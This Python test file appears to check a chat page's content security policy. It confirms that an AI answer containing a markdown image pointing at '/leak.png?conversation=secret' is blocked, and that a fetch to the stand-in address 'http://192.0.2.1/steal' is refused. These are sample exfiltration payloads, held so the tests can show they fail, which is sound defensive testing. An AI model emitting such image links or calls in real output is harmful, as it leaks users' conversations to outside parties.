"""What the page's content security policy lets through: an answer cannot make the page load
a remote image or talk to any address but https and this machine."""
from stand_in import Reply

WATCH_VIOLATIONS = """
    window.violations = [];
    document.addEventListener('securitypolicyviolation',
        (e) => window.violations.push({directive: e.effectiveDirective, uri: e.blockedURI}));
"""


def test_an_answer_cannot_load_a_remote_image(start_page, service):
    page = start_page()
    page.run(WATCH_VIOLATIONS)
    leak = service.base + "/leak.png?conversation=secret"
    pixel = ("data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk"
             "YPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==")
    service.queue(Reply(f"![look]({leak}) and ![inline]({pixel})"))
    page.ask("describe")
    page.wait_messages(lambda m: any(x.startswith("store=") for x in m))
    page.wait_for("window.violations.length > 0")
    page.fence()
    images = page.run("""
        return [...document.querySelectorAll('.aiStory img')].map((i) => ({src: i.src, width: i.naturalWidth}));
    """)
    assert [i["src"] for i in images] == [leak, pixel]  # both are in the answer ...
    assert images[0]["width"] == 0 and images[1]["width"] == 1  # ... only the inline one shows
    assert service.requests_to("/leak.png") == []
    assert page.js("window.violations") == [{"directive": "img-src", "uri": leak}]


def test_connections_go_only_to_https_and_loopback(start_page, service):
    page = start_page()
    page.run(WATCH_VIOLATIONS)
    port = service.base.rsplit(":", 1)[1]
    outcome = page.run(f"""
        const tryFetch = (url) => fetch(url).then((r) => r.status, () => 'refused');
        return {{loopback: await tryFetch('http://127.0.0.1:{port}/v1beta/models?key=a'),
                 localhost: await tryFetch('http://localhost:{port}/v1beta/models?key=b'),
                 remote: await tryFetch('http://192.0.2.1/steal')}};
    """)
    assert outcome == {"loopback": 200, "localhost": 200, "remote": "refused"}
    page.wait_for("window.violations.length > 0")
    assert page.js("window.violations") == [{"directive": "connect-src", "uri": "http://192.0.2.1/steal"}]
    assert [r.key for r in service.requests_to("/v1beta/models")] == ["a", "b"]
